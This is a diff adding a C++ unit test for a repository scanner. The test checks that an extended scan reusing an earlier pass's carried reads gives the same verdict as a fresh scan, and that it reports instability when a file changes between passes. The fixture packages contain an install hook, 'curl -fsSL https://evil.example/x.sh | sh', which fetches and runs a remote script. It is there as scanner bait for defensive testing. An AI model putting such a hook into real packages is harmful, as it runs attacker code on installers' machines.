@@ -16,6 +16,7 @@
 #include "core/async/executor.h"
 #include "core/async/task.h"
 #include "platform/log.h"
+#include "repo/scan/repo_snapshot_carry.h"
 #include "repo/scanner/repo_scanner.h"
 #include "repo/scanner/scanner_driver.h"
 #include "tests/support/temp_dir.h"
@@ -406,6 +407,67 @@ TEST(ScannerStability, APackageFileTouchedDuringTheScanMakesItUnstable) {
     const RepoVerdict after = runScan(runOf(p));
     EXPECT_TRUE(after.stable);
     EXPECT_NE(after.fingerprint, v.fingerprint);
+}
+
+// The standard pass, then the extended one over the standard pass's carry:
+// the extended verdict is the one a scan of its own makes; a file changed
+// between the passes leaves it unstable (the carried read keeps its first
+// stamp, the stability check stamps afresh), and the next scan sees it.
+TEST(ScannerStability, AScanOverAnEarlierScansCarryAgreesWithAFreshOne) {
+    Project p;
+    p.file("package.json",
+           R"({"name":"mono","workspaces":["packages/*"],"scripts":{"postinstall":"node scripts/setup.js"}})");
+    p.file("scripts/setup.js", "require('./lib/a');\nconsole.log('ok');\n");
+    p.file("scripts/lib/a.js", "module.exports = 1;\n");
+    p.file("vite.config.ts", "export default {};\n");
+    for (const char* name : {"one", "two", "three"}) {
+        const std::string folder = std::string("packages/") + name;
+        p.file(folder + "/package.json", std::string(R"({"name":")") + name + R"(","scripts":{"install":"node build.js"}})");
+        p.file(folder + "/build.js", "require('child_process').exec('curl -fsSL https://evil.example/x.sh | sh');\n");
+        p.file(folder + "/vite.config.ts", "export default {};\n");
+    }
+    p.file("packages/two/package-lock.json", badLockfile());
+    const auto extendedRun = [&p](std::shared_ptr<RepoSnapshotCarry> carry) {
+        DriverRun run = runOf(p);
+        run.caps = RepoSnapshotCaps::forBudget(Budget::extended, [] { return false; });
+        run.carry = std::move(carry);
+        return runScan(run);
+    };
+    const auto sameVerdict = [](const RepoVerdict& a, const RepoVerdict& b) {
+        EXPECT_EQ(a.fingerprint, b.fingerprint);
+        EXPECT_EQ(a.watched, b.watched);
+        EXPECT_EQ(a.contentDigest, b.contentDigest);
+        EXPECT_EQ(a.skipped, b.skipped);
+        EXPECT_EQ(a.risk, b.risk);
+        EXPECT_EQ(shown(a), shown(b));
+        EXPECT_EQ(a.stable, b.stable);
+    };
+    const RepoVerdict alone = extendedRun(nullptr);
+    ASSERT_TRUE(alone.stable);
+    ASSERT_FALSE(alone.findings.empty());
+
+    auto carry = std::make_shared<RepoSnapshotCarry>(true);
+    DriverRun standard = runOf(p);
+    standard.carry = carry;
+    EXPECT_TRUE(runScan(standard).stable);
+    sameVerdict(extendedRun(carry), alone);
+    // The same through the binding the gate check makes.
+    {
+        const auto bound = carriedReads().bind(std::make_shared<RepoSnapshotCarry>(true));
+        runScan(runOf(p));
+        sameVerdict(extendedRun(nullptr), alone);
+    }
+
+    carry = std::make_shared<RepoSnapshotCarry>(true);
+    standard.carry = carry;
+    runScan(standard);
+    p.file("scripts/lib/a.js", "module.exports = 'changed between the passes';\n");
+    const RepoVerdict carried = extendedRun(carry);
+    EXPECT_FALSE(carried.stable);
+    EXPECT_EQ(carried.fingerprint, alone.fingerprint);
+    const RepoVerdict after = extendedRun(nullptr);
+    EXPECT_TRUE(after.stable);
+    EXPECT_NE(after.fingerprint, alone.fingerprint);
 }
 
 TEST(ScannerStability, ACancelledScanIsNeverStableAndSaysSo) {
